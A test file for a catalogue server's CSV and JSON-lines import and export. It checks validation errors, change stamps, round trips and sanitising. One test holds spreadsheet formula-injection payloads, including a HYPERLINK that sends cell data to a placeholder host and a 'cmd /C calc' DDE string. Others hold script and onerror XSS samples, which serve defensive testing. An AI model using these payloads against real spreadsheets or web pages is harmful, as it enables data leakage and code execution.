// @vitest-environment node
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { tablenames } from '../../src/core/tables';
import { emptyCatalogue, generateCatalogue, upsertRows } from '../http/app';
import { openCentreDb, type CentreDb } from '../db/database';
import { exportCatalogue, tableCsv } from './export';
import { importFolder, runAfterChange, type ImportResult } from './import';
import {
  berufeHeader,
  first,
  folder,
  removeTemps,
  second,
  tempDir,
} from '../../testsupport/server/import-fixtures';
import { fileLimits } from './textfile';
import { infoTextColumns } from './infotexts';
import { keptProblems } from './files';

const infoHeader = infoTextColumns.map((c) => c.name).join(',');
import { catalogueState } from '../db/state';

afterEach(removeTemps);

async function apply(
  db: CentreDb,
  files: Record<string, string | Buffer>,
  now?: Date,
): Promise<ImportResult> {
  const { problems, result } = await importFolder(db, folder(files), now);
  expect(problems).toEqual([]);
  return result!;
}

const stamps = (db: CentreDb, table: string) =>
  Object.fromEntries(
    (db.prepare(`SELECT * FROM ${table}`).all() as Record<string, number>[]).map((r) => [
      Object.values(r)[0],
      [r.lastmodified, r.deleted],
    ]),
  );

/** The database as a phone sees it, and its version, to show that nothing was written. */
const snapshot = (db: CentreDb) => ({
  rows: tablenames.map((t) => db.prepare(`SELECT * FROM ${t} ORDER BY rowid`).all()),
  version: catalogueState(db).version,
});

describe('import', () => {
  it('applies full states: stamps only what changed, marks what is gone, counts per table', async () => {
    const db = openCentreDb(undefined, emptyCatalogue);
    const r1 = await apply(db, first, new Date('2026-12-22T08:00:00Z'));
    expect(r1.stamp).toBe(20261222080000);
    expect(r1.tables).toEqual({
      base_adressen: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
      base_berufe: { added: 3, changed: 0, deleted: 0, unchanged: 0 },
      base_fields: { added: 1, changed: 0, deleted: 0, unchanged: 0 },
      base_lehrstellen: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
      // made from the offers, as the folder has no count files
      base_jobcount: { added: 2, changed: 0, deleted: 0, unchanged: 0 },
      base_groupcount: { added: 1, changed: 0, deleted: 0, unchanged: 0 },
    });
    expect(db.prepare('SELECT Swissdok_ID, Lehrstellen, Lehrfirmen FROM base_jobcount').all()).toEqual([
      { Swissdok_ID: 10, Lehrstellen: 2, Lehrfirmen: 1 },
      { Swissdok_ID: 11, Lehrstellen: 0, Lehrfirmen: 1 },
    ]);
    expect(
      db.prepare('SELECT Group_ID, Bildungsart, Lehrstellen, Lehrfirmen FROM base_groupcount').all(),
    ).toEqual([{ Group_ID: 1, Bildungsart: 2, Lehrstellen: 2, Lehrfirmen: 2 }]);
    // the app's casing in the database, NULL and empty text kept apart, types converted
    expect(db.prepare('SELECT * FROM base_adressen ORDER BY Nr').all()).toMatchObject([
      { Nr: 1, Anrede: null, Strasse: 'Seeweg 3', Lat: 47.5, Elevation: 450 },
      { Nr: 2, Strasse: 'Dorfstrasse 1; Hof', Postfach: '', Tel: null, Lat: null },
    ]);
    expect(db.prepare('SELECT * FROM base_lehrstellen WHERE id = 101').get()).toMatchObject({
      Swissdok_VAM_Nr_MD: 11,
      Lehrstellen: 0,
      Lehrbeginn: null,
    });

    const r2 = await apply(db, second, new Date('2026-12-23T09:30:00Z'));
    expect(r2.tables.base_berufe).toEqual({ added: 1, changed: 1, deleted: 1, unchanged: 1 });
    expect(r2.tables.base_lehrstellen).toEqual({ added: 0, changed: 0, deleted: 0, unchanged: 2 });
    expect(r2.version).toBe(r1.version + 1);
    expect(stamps(db, 'base_berufe')).toEqual({
      10: [r2.stamp, 0],
      11: [r1.stamp, 0],
      12: [r2.stamp, 1],
      13: [r2.stamp, 0],
    });

    // the same files again change nothing, not even the version; a removed row that comes back is new
    const r3 = await apply(db, second);
    expect(r3.changed).toBe(false);
    expect(r3.version).toBe(r2.version);
    expect((await apply(db, first)).tables.base_berufe).toEqual({
      added: 1,
      changed: 1,
      deleted: 1,
      unchanged: 1,
    });
  });

  it('takes a stamp later than the last import and every row, even when the clock went back', async () => {
    const db = openCentreDb(undefined, emptyCatalogue);
    const r1 = await apply(db, first, new Date('2026-12-23T10:00:00Z'));
    const r2 = await apply(db, second, new Date('2026-12-20T10:00:00Z'));
    expect(r2.stamp).toBe(20261223100001);
    upsertRows(db, 'base_fields', [{ Zihlmann_ID: 2, Name: 'Kunst' }], 20261231235959);
    expect((await apply(db, first, new Date('2026-12-23T10:00:00Z'))).stamp).toBe(20270101000000);
    expect(r1.stamp).toBe(20261223100000);
  });

  it('export then import changes nothing, and carries a catalogue whole into another server', async () => {
    const db = openCentreDb(undefined, () => generateCatalogue(0.1, '2026-06-15'));
    const job = db.prepare('SELECT min(Swissdok_VAM_Nr_AD) FROM base_berufe').pluck().get();
    upsertRows(db, 'base_info', [
      {
        id: 9001,
        Datum: '0000-00-00',
        Zeit: '00:00',
        Treffpunkt: 'Saal "Nord",\u000b2. Stock; Eingang\u000bhinten',
        Zusatztext: '',
        Swissdok_VAM_Nr_AD: job,
      },
    ]);
    const dir = tempDir();
    exportCatalogue(db, dir);
    const before = snapshot(db);
    const again = await importFolder(db, dir);
    expect(again.problems).toEqual([]);
    // the demo's counts follow the rule the import checks them by
    expect(again.warnings.filter((w) => /counts/.test(w.message))).toEqual([]);
    expect(again.result!.changed).toBe(false);
    expect(snapshot(db)).toEqual(before);

    const other = openCentreDb(undefined, emptyCatalogue);
    expect((await importFolder(other, dir)).problems).toEqual([]);
    for (const t of tablenames) expect(tableCsv(other, t), t).toEqual(tableCsv(db, t));
  });
});

it('refuses a file past its size before reading it', async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  const { problems } = await importFolder(db, folder(first), undefined, {
    limits: { ...fileLimits, fileBytes: 200 },
  });
  expect(problems).toContainEqual({
    file: 'base_adressen.csv',
    line: 0,
    column: 0,
    message: 'the file is larger than 200 bytes (253 bytes)',
  });
  expect(catalogueState(db).version).toBe(1);
});

it('exports texts a spreadsheet would run as formulas behind an apostrophe, and imports them unchanged', async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  await apply(db, first);
  const names = [
    '=HYPERLINK("http://example.invalid/?"&A1,"click")',
    "+cmd|' /C calc'!A0",
    '-2+3',
    '@SUM(A1:A9)',
    '\tTabulator AG',
    '\rWagenrücklauf GmbH',
    "'=schon geschützt",
    "''+zwei Apostrophe",
    "'Apostroph am Anfang",
    "'",
    'Gärtnerei Rosen AG',
  ];
  upsertRows(
    db,
    'base_adressen',
    names.map((Firma, i) => ({ Nr: 100 + i, Firma, Lat: -47.5 })),
  );
  const dir = tempDir();
  exportCatalogue(db, dir);
  const text = fs.readFileSync(path.join(dir, 'base_adressen.csv'), 'utf8');
  // no field of the file starts with a formula sign; numbers stay numbers
  const fields = text.split(/[,\n]/).map((f) => f.replace(/^"/, ''));
  expect(fields.filter((f) => /^[=+@\t\r]/.test(f) || /^-[^\d]/.test(f))).toEqual([]);
  expect(text).toContain(`,"'=HYPERLINK(""http:`);
  expect(text).toContain(',-47.5,');

  const other = openCentreDb(undefined, emptyCatalogue);
  expect((await importFolder(other, dir)).problems).toEqual([]);
  const firms = (d: CentreDb) =>
    d.prepare('SELECT Firma FROM base_adressen WHERE Nr >= 100 ORDER BY Nr').pluck().all();
  expect(firms(other)).toEqual(names);
  expect(other.prepare('SELECT DISTINCT Lat FROM base_adressen WHERE Nr >= 100').pluck().all()).toEqual([
    -47.5,
  ]);
  // and again: export then import changes nothing
  const before = snapshot(db);
  expect((await importFolder(db, dir)).result!.changed).toBe(false);
  expect(snapshot(db)).toEqual(before);
});

it('runs the steps after a change in order; a failing one does not stop the next', async () => {
  const lines: string[] = [];
  const steps = [
    () => 'one',
    function broken() {
      throw new Error('no push service');
    },
    async () => 'three',
  ];
  const failed = await runAfterChange(openCentreDb(undefined, emptyCatalogue), 1, steps, (l) =>
    lines.push(l),
  );
  expect(lines).toEqual(['one', 'after-change step broken failed: no push service', 'three']);
  expect(failed).toBe(1);
});

describe('files that do not pass', () => {
  const latin1 = Buffer.concat([
    Buffer.from(`${berufeHeader}\n10,Maurer/in (EFZ),,,,1,2,R\n11,G`),
    Buffer.from([0xe4]),
    Buffer.from('rtner/in (EFZ),,,,1,2,R\n'),
  ]);
  const berufe = (rows: string) => ({ 'base_berufe.csv': `${berufeHeader}\n${rows}` });
  const offers = (line: string) => ({
    'base_lehrstellen.jsonl': `{"id":100,"Swissdok_VAM_Nr_MD":10,"Kontakt_Adr_Nr":1,"Standort_Adr_Nr":1}\n${line}\n`,
  });
  it.each<[string, Record<string, string | Buffer>, [string, number, number, RegExp]]>([
    [
      'an unknown column',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1,Gruppe2,Titel\n1,Natur,1,1,0,x\n' },
      ['base_fields.csv', 1, 6, /unknown column "Titel"/],
    ],
    [
      'a missing column',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1\n1,Natur,1,1\n' },
      ['base_fields.csv', 1, 0, /"Gruppe2" is missing/],
    ],
    [
      'a column the server keeps',
      { 'base_fields.csv': 'Zihlmann_ID,Name,visible,Gruppe1,Gruppe2,lastmodified\n1,Natur,1,1,0,1\n' },
      ['base_fields.csv', 1, 6, /kept by the server/],
    ],
    ['a missing key', berufe('10,A,,,,1,2,R\n,B,,,,1,2,R\n'), ['base_berufe.csv', 3, 1, /key is missing/]],
    [
      'a bad number',
      berufe('10,A,,,,1,zwei,R\n'),
      ['base_berufe.csv', 2, 7, /Bildungsart: "zwei" is not a whole number/],
    ],
    [
      'a bad date',
      {
        'base_info.csv': 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD\n1,2026-02-30,10:00,,,10\n',
      },
      ['base_info.csv', 2, 2, /Datum: "2026-02-30" is not a date/],
    ],
    [
      'a bad time',
      {
        'base_info.csv': 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD\n1,2026-02-28,24:00,,,10\n',
      },
      ['base_info.csv', 2, 3, /Zeit: "24:00" is not a time/],
    ],
    [
      'a duplicate key',
      berufe('10,A,,,,1,2,R\n11,B,,,,1,2,R\n10,C,,,,1,2,R\n'),
      ['base_berufe.csv', 4, 1, /appears twice \(first on line 2\)/],
    ],
    [
      "an offer's missing occupation",
      offers('{"id":101, "Swissdok_VAM_Nr_MD":99,"Kontakt_Adr_Nr":1,"Standort_Adr_Nr":1}'),
      ['base_lehrstellen.jsonl', 2, 12, /Swissdok_VAM_Nr_MD: 99 is not in base_berufe/],
    ],
    [
      'an address left out that an offer in the database needs',
      { 'base_adressen.csv': first['base_adressen.csv'].split('\n').slice(0, 2).join('\n') },
      ['base_adressen.csv', 0, 0, /Nr 2 is left out, but base_lehrstellen \(id 100\)/],
    ],
    ['a row with a field too many', berufe('10,A,,,,1,2,R,x\n'), ['base_berufe.csv', 2, 9, /9 fields/]],
    [
      'an unclosed quote',
      berufe('10,A,,,,1,2,R\n11,"B,,,,1,2,R\n'),
      ['base_berufe.csv', 3, 2, /never closed/],
    ],
    ['text that is no UTF-8', { 'base_berufe.csv': latin1 }, ['base_berufe.csv', 3, 0, /not UTF-8/]],
    [
      'a field past its size',
      berufe(`10,A,,,,1,2,R\n11,"${'x'.repeat(fileLimits.fieldChars + 1)}",,,,1,2,R\n`),
      ['base_berufe.csv', 3, 2, /a field longer than 20000 characters/],
    ],
    [
      'a quoted field past the size of a row, over many lines',
      berufe(`10,A,,,,1,2,R\n11,B,"${'Zeile\n'.repeat(fileLimits.rowChars / 6 + 1)}",,,1,2,R\n`),
      ['base_berufe.csv', 3, 3, /a row longer than 100000 characters/],
    ],
    [
      'a line past its size',
      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.lineBytes)}"}`),
      ['base_lehrstellen.jsonl', 2, 0, /a line longer than 400000 bytes/],
    ],
    [
      'a JSON text past the size of a field',
      offers(`{"id":101,"Swissdok_VAM_Nr_MD":10,"Lehrbeginn":"${'x'.repeat(fileLimits.fieldChars + 1)}"}`),
      ['base_lehrstellen.jsonl', 2, 35, /Lehrbeginn: a field longer than 20000 characters/],
    ],
    [
      'a line that is no JSON object',
      offers('[101, 10]'),
      ['base_lehrstellen.jsonl', 2, 0, /not a JSON object/],
    ],
    [
      "an event's missing occupation",
      {
        'base_info.csv': 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD\n1,2027-03-10,14:00,,,99\n',
      },
      ['base_info.csv', 2, 6, /Swissdok_VAM_Nr_AD: 99 is not in base_berufe/],
    ],
    [
      "an occupation's missing field",
      berufe('10,A,,,,1,2,R\n11,B,,,,1,2,R\n12,C,,,,7,2,R\n'),
      ['base_berufe.csv', 4, 6, /Zihlmann_Grp_Nr: 7 is not in base_fields/],
    ],
    [
      "a group's missing field",
      { 'base_groups.csv': 'Swissdok_ID,letter,gruppe1,gruppe2,gruppe3\n10,M,5,1,0\n' },
      ['base_groups.csv', 2, 3, /gruppe1: 5 is not in base_fields/],
    ],
    [
      "a group's missing occupation",
      { 'base_groups.csv': 'Swissdok_ID,letter,gruppe1,gruppe2,gruppe3\n10,M,1,1,0\n13,F,1,1,0\n' },
      ['base_groups.csv', 3, 1, /Swissdok_ID: 13 is not in base_berufe/],
    ],
    [
      "a short info's missing occupation",
      { 'infotexts.csv': `${infoHeader}\n99,,<p>Text</p>,,,,\n` },
      ['infotexts.csv', 2, 1, /Swissdok_VAM_Nr_AD: 99 is not in base_berufe/],
    ],
    [
      'an address left out that an offer of the same import uses twice: one problem, at the offer',
      {
        'base_adressen.csv': first['base_adressen.csv'].split('\n').slice(0, 2).join('\n'),
        'base_lehrstellen.jsonl':
          '{"id":100,"Swissdok_VAM_Nr_MD":10,"Kontakt_Adr_Nr":2,"Standort_Adr_Nr":2}\n',
      },
      ['base_lehrstellen.jsonl', 1, 35, /Kontakt_Adr_Nr and Standort_Adr_Nr: 2 is not in base_adressen/],
    ],
    [
      'a latitude outside the globe',
      { 'base_adressen.csv': first['base_adressen.csv'].replace(';47.5;8.72;', ';147.5;8.72;') },
      ['base_adressen.csv', 2, 13, /Lat: 147.5 is no latitude \(-90 to 90 degrees\)/],
    ],
    [
      'a header split by semicolons, its rows by commas',
      { 'base_fields.csv': 'Zihlmann_ID;Name;visible;Gruppe1;Gruppe2\n1,Natur,1,1,0\n' },
      [
        'base_fields.csv',
        2,
        0,
        /1 fields where the header has 5: the header is separated by ";", this row by ","/,
      ],
    ],
    [
      'an unquoted comma',
      berufe('10,Gärtner, Gärtnerin (EFZ),,,,1,2,R\n'),
      [
        'base_berufe.csv',
        2,
        9,
        /9 fields where the header has 8: a text that holds "," must stand in double quotes/,
      ],
    ],
    [
      'a JSON line nested past the bound',
      offers(`{"id":101,"x":${'['.repeat(150_000)}${']'.repeat(150_000)}}`),
      ['base_lehrstellen.jsonl', 2, 46, /nested deeper than 32 levels/],
    ],
    ['a file of no table', { 'base_firmen.csv': 'Nr\n1\n' }, ['base_firmen.csv', 0, 0, /no catalogue table/]],
    [
      'two files for one table',
      { 'base_fields.csv': first['base_fields.csv'], 'base_fields.jsonl': '{"Zihlmann_ID":1}\n' },
      ['base_fields.jsonl', 0, 0, /a second file for base_fields/],
    ],
  ])('%s: nothing is written', async (_name, files, [file, line, column, message]) => {
    const db = openCentreDb(undefined, emptyCatalogue);
    await apply(db, first);
    const before = snapshot(db);
    const { problems, result } = await importFolder(db, folder({ ...files }));
    expect(result).toBeNull();
    expect(problems).toHaveLength(1);
    expect(problems[0]).toMatchObject({ file, line, column, message: expect.stringMatching(message) });
    expect(snapshot(db)).toEqual(before);
  });
});

describe('files that pass with a warning', () => {
  const site = (nr: number, lat: number, lon: number) =>
    `${nr};;;;Firma ${nr};Weg ${nr};;8400;Winterthur;;;;${lat};${lon};\n`;
  const adressen = (extra: string) =>
    first['base_adressen.csv'] +
    [3, 4, 5, 6].map((n) => site(n, 47.5 + n / 100, 8.7 + n / 100)).join('') +
    extra;
  it.each<[string, Record<string, string>, [string, number, number, RegExp]]>([
    [
      'a site with its latitude and longitude swapped',
      { 'base_adressen.csv': adressen(site(7, 8.73, 47.51)) },
      ['base_adressen.csv', 8, 13, /Lat 8.73 and Lon 47.51 look swapped/],
    ],
    [
      'a site far from the others',
      { 'base_adressen.csv': adressen(site(7, 52.5, 13.4)) },
      ['base_adressen.csv', 8, 13, /this site lies \d+ km from the others/],
    ],
    [
      'a count file that disagrees with the offers',
      { 'base_jobcount.csv': 'Swissdok_ID,Lehrstellen,Lehrfirmen\n10,5,1\n11,0,1\n' },
      [
        'base_jobcount.csv',
        2,
        0,
        /counts of 1 occupations differ from the offers: 10 \(file 5 places, 1 companies, offers 2 places, 1 companies\)/,
      ],
    ],
    [
      'a spreadsheet beside the CSV files',
      { 'base_fields.csv': first['base_fields.csv'], 'base_lehrstellen.xlsx': 'PK' },
      ['base_lehrstellen.xlsx', 0, 0, /not read: a spreadsheet: save it as "CSV UTF-8"/],
    ],
    [
      'a related occupation that does not exist',
      { 'base_verwandte.csv': 'id,Swissdok_VAM_Nr_MD_Record,Swissdok_VAM_Nr_MD_Relation\n1,10,99\n' },
      ['base_verwandte.csv', 2, 3, /Swissdok_VAM_Nr_MD_Relation: 99 is not in base_berufe/],
    ],
    [
      'a training type the app does not know',
      {
        'base_berufe.csv': first['base_berufe.csv'].replace(
          '12,Koch/Köchin (EFZ),,,,1,2,A',
          '12,Koch/Köchin (EFZ),,,,1,3,A',
        ),
      },
      ['base_berufe.csv', 4, 7, /Bildungsart: 3 is none of 1, 2/],
    ],
    [
      'a short info with markup the app does not show',
      {
        'infotexts.csv': `${infoHeader}\n10,,"<p onclick=""x()"">Text</p><script>alert(1)</script><a href=""//x"">mehr</a>",,,,\n`,
      },
      ['infotexts.csv', 2, 3, /activity_lead: the tags <script>, <a> and every attribute are taken out/],
    ],
  ])(
    '%s: imported, with one warning at its place; --strict refuses it',
    async (_name, files, [file, line, column, message]) => {
      const db = openCentreDb(undefined, emptyCatalogue);
      await apply(db, first);
      const dir = folder({ ...files });
      const strict = await importFolder(db, dir, undefined, { strict: true });
      expect(strict.result).toBeNull();
      expect(strict.problems).toMatchObject([{ file, line, column }]);
      const { problems, warnings, result } = await importFolder(db, dir);
      expect(problems).toEqual([]);
      expect(warnings).toEqual([{ file, line, column, message: expect.stringMatching(message) }]);
      expect(result).not.toBeNull();
    },
  );

  it("stores the short info sanitised to the app's markup", async () => {
    const db = openCentreDb(undefined, emptyCatalogue);
    const lead =
      '<p onclick="x()">Text</p><script>alert(1)</script><a href="//x">mehr</a><img src=x onerror=y>';
    await importFolder(
      db,
      folder({
        ...first,
        'infotexts.jsonl': `${JSON.stringify({ Swissdok_VAM_Nr_AD: 10, activity_lead: lead, education_title: 'Lehre' })}\n`,
      }),
    );
    expect(db.prepare('SELECT * FROM centre_infotexts').all()).toEqual([
      {
        Swissdok_VAM_Nr_AD: 10,
        activity_title: 'Tätigkeiten',
        activity_lead: '<p>Text</p>mehr',
        education_title: 'Lehre',
        education_text: '',
        requirement_title: 'Voraussetzungen',
        requirement_text: '',
      },
    ]);
  });
});

it("stores a line break of an event text as the app's, from CSV and from JSON lines", async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  const header = 'id,Datum,Zeit,Treffpunkt,Zusatztext,Swissdok_VAM_Nr_AD';
  await apply(db, {
    ...first,
    'base_info.csv': `${header}\r\n1,2027-03-10,14:00,"Saal 2\r\nEingang Nord",Bitte\u000banmelden,10\r\n`,
  });
  await apply(db, {
    ...first,
    'base_info.jsonl': `{"id":2,"Treffpunkt":"Saal 3\\nHof","Zusatztext":"a\\r\\nb","Swissdok_VAM_Nr_AD":11}\n`,
  });
  expect(db.prepare('SELECT id, Treffpunkt, Zusatztext, deleted FROM base_info ORDER BY id').all()).toEqual([
    { id: 1, Treffpunkt: 'Saal 2\u000bEingang Nord', Zusatztext: 'Bitte\u000banmelden', deleted: 1 },
    { id: 2, Treffpunkt: 'Saal 3\u000bHof', Zusatztext: 'a\u000bb', deleted: 0 },
  ]);
});

it('a file full of problems keeps the first ones and counts the rest; many members cost one pass', async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  const bad = Array.from({ length: 5_000 }, (_, i) => `${i + 1},A,,,,1,zwei,R`).join('\n');
  const csv = await importFolder(db, folder({ 'base_berufe.csv': `${berufeHeader}\n${bad}\n` }));
  expect(csv.problems).toHaveLength(keptProblems);
  expect(csv.problems[0]).toMatchObject({ file: 'base_berufe.csv', line: 2, column: 7 });
  expect(csv.problems.length + csv.moreProblems).toBe(5_000);

  const members = Object.fromEntries(Array.from({ length: 20_000 }, (_, i) => [`m${i}`, i]));
  const line = JSON.stringify({ Zihlmann_ID: 1, ...members });
  const json = await importFolder(db, folder({ 'base_fields.jsonl': `${line}\n` }));
  expect(json.problems.length + json.moreProblems).toBe(20_000);
  // each member named where it starts
  expect(json.problems[1]).toMatchObject({
    line: 1,
    column: line.indexOf('"m1"') + 1,
    message: 'unknown column "m1"',
  });
});

it("exports the centre's short-info texts beside the tables, and imports them unchanged", async () => {
  const db = openCentreDb(undefined, emptyCatalogue);
  const lead = '<p>Pflanzen &amp; Gärten</p>- erste Zeile<br/>- zweite<br>Ende';
  await apply(db, {
    ...first,
    'infotexts.jsonl': `${JSON.stringify({ Swissdok_VAM_Nr_AD: 11, activity_lead: lead })}\n`,
  });
  const dir = tempDir();
  expect(exportCatalogue(db, dir)).toMatchObject({ infotexts: 1 });
  const other = openCentreDb(undefined, emptyCatalogue);
  const again = await importFolder(other, dir);
  expect([again.problems, again.warnings.filter((w) => w.file === 'infotexts.csv')]).toEqual([[], []]);
  const texts = (d: CentreDb) => d.prepare('SELECT * FROM centre_infotexts').all();
  expect(texts(other)).toEqual(texts(db));
  expect(exportCatalogue(openCentreDb(undefined, emptyCatalogue), tempDir())).not.toHaveProperty('infotexts');
});
